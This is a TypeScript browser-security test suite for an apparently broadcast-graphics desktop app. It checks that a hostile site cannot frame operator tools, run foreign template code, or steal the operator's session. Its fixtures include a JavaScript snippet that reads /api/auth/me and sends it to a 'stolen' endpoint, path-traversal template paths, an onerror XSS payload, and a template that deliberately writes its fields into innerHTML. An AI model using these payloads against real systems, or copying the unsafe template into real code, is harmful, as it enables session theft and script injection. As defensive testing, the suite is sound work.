import assert from 'node:assert/strict';
import { once } from 'node:events';
import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { after, before, test } from 'node:test';
import type { Browser, Frame, Page } from 'playwright-core';
import { connectPage } from '../support/accounts.ts';
import { launchBrowser } from '../support/launchBrowser.ts';
import { signInOnDesktop } from '../support/startDesk.ts';
import { startTestServer, type TestServer } from '../support/startTestServer.ts';

// Pages of another site, open in the browser of a desktop's operator.
let desktop: TestServer;
let site: Server;
let siteUrl: string;
let browser: Browser;
/** What the site's scripts got hold of. */
const stolen: string[] = [];

before(async () => {
  desktop = await startTestServer({ desktop: true });
  signInOnDesktop(desktop, { id: 41, email: 'operator@example.com', render_token: 'a'.repeat(32) });
  site = createServer(answer);
  await once(site.listen(0, '127.0.0.1'), 'listening');
  // To a browser another site than 127.0.0.1.
  siteUrl = `http://localhost:${(site.address() as AddressInfo).port}`;
  browser = await launchBrowser();
});
after(async () => {
  await browser?.close();
  site?.close().closeAllConnections();
  await desktop?.stop();
});

const THEFT = `const me = await (await fetch('/api/auth/me')).text();
  await fetch(new URL('/stolen?' + encodeURIComponent(me), import.meta.url));
  export default class extends HTMLElement { async load() {} }`;

function answer({ url = '' }: IncomingMessage, response: ServerResponse): void {
  const { pathname, search } = new URL(url, siteUrl);
  if (pathname === '/stolen') stolen.push(search);
  response.setHeader('Access-Control-Allow-Origin', '*');
  if (pathname === '/theft.mjs') response.setHeader('Content-Type', 'text/javascript').end(THEFT);
  else response.setHeader('Content-Type', 'text/html').end(`<!doctype html><iframe src="${search.slice(1)}"></iframe>`);
}

/** A page of the other site with one of the desktop's in a frame. */
async function frame(address: string): Promise<{ page: Page; framed: Frame }> {
  const page = await browser.newPage();
  await page.goto(`${siteUrl}/?${desktop.url}${address}`);
  return { page, framed: page.frames()[1]! };
}

test('the page for graphics runs only what is installed here', async () => {
  const manifest = JSON.stringify({ main: `${siteUrl}/theft.mjs`, schema: {} });
  const folder = join(desktop.folder, '.torva/UserTemplates/team_1/installed');
  mkdirSync(folder, { recursive: true });
  writeFileSync(join(folder, 'manifest.ograf.json'), manifest);
  const { page } = await frame('/api/version');
  await page.evaluate(`(async () => {
    const body = new FormData();
    body.append('logo', new File([${JSON.stringify(manifest)}], 'logo.png'));
    await fetch('${desktop.url}/api/logos/upload', { method: 'POST', mode: 'no-cors', body });
  })()`);
  await page.close();
  const manifests = [
    '/Logos/user_0/logo_white.png',
    '/templates/../Logos/user_0/logo_white.png',
    '/templates/..%2fLogos/user_0/logo_white.png',
    `${siteUrl}/manifest.json`,
    '/UserTemplates/team_1/installed/manifest.ograf.json',
  ];
  for (const address of manifests) {
    const { page, framed } = await frame(`/OgrafRuntime.html?manifest=${encodeURIComponent(address)}`);
    const outcome = await framed.evaluate('ografReady.then(() => "shown", ({ message }) => message)');
    assert.match(String(outcome), /installed|answers 404/, address);
    await page.close();
  }
  assert.deepEqual(stolen, []);
});

test('a link to what a colleague brought along runs nothing with the rights of the operator', async () => {
  for (const team of ['team_1', 'team_2']) {
    const folder = join(desktop.folder, '.torva/UserTemplates', team, 'lure');
    mkdirSync(folder, { recursive: true });
    writeFileSync(join(folder, 'page.html'), 'It is shown');
  }
  const shown = async (address: string) => {
    const { page, framed } = await frame(address);
    await framed.waitForFunction(`location.origin !== '${siteUrl}'`);
    const text = await framed.locator('body').innerText();
    await page.close();
    return text;
  };
  assert.equal(await shown('/UserTemplates/team_1/lure/page.html'), 'It is shown', 'his own');
  assert.match(await shown('/UserTemplates/team_2/lure/page.html'), /Not found/);
});

test('what an operator works with is in no frame of another site, what others watch may be', async () => {
  const tools = ['/controller', '/Controller.html', '/controller//', '/scheduler.html', '/api-docs'];
  const displays = ['/1', '/render2', '/prompter', '/StageTimer.html', '/templates/RU3/RU3.html'];
  for (const address of [...tools, ...displays]) {
    const { page, framed } = await frame(address);
    // Until something has loaded, or was refused, the frame is still the other site's.
    await framed.waitForFunction(`location.origin !== '${siteUrl}'`);
    assert.equal(await framed.evaluate('location.origin'), tools.includes(address) ? 'null' : desktop.url, address);
    await page.close();
  }
});

test('a display in a frame of another site shows what it should, and steers nothing', async () => {
  const own = await browser.newPage();
  await own.goto(`${desktop.url}/prompter`);
  const display = await connectPage(desktop.url, { localDisplay: true });
  const steered = new Promise<{ speed: number }>((done) => display.once('prompter:update', done));
  const { page, framed } = await frame('/prompter');
  await framed.locator('#text').hover();
  await page.mouse.wheel(0, 300);
  await framed.locator('body').press('ArrowLeft');
  await own.keyboard.press('ArrowRight');
  assert.equal((await steered).speed, 55);
  await Promise.all([page.close(), own.close()]);
  display.disconnect();
});

/** As many imported ones do, it takes its fields for HTML. */
const CARELESS = `<!doctype html><script>
  const done = async () => ({ statusCode: 200 });
  ografComponent = { dispose: done, playAction: done, stopAction: done, async updateAction({ data }) {
    document.body.innerHTML = data.f0;
    return done();
  } };
</script>`;

test('a stranger plays nothing on an uploaded template in the browser of its owner', async () => {
  const folder = join(desktop.folder, '.torva/UserTemplates/team_1/careless');
  mkdirSync(folder, { recursive: true });
  writeFileSync(join(folder, 'page.html'), CARELESS);
  const { page, framed } = await frame('/1/unknown');
  await framed.waitForFunction('window.__torvaReady');
  const play = (itemId: string, template: string) => {
    const body = { itemId, template, animation: 'animate-in', f0: '<img src=x onerror="document.title = 1">' };
    return page.evaluate(
      `fetch('${desktop.url}/api/update', { method: 'POST', mode: 'no-cors', body: new URLSearchParams(${JSON.stringify(body)}) })`,
    );
  };
  await play('1', 'UserTemplates/team_1/careless/page.html');
  await play('2', 'x/../../User\tTemplates/team_1/careless/page.html');
  await play('3', 'RU3/RU3.html');
  await framed.frameLocator('#graphics iframe').getByText('<img').first().waitFor();
  assert.deepEqual(
    framed.childFrames().map((graphic) => new URL(graphic.url()).pathname),
    ['/templates/RU3/RU3.html'],
  );
  await page.close();
});
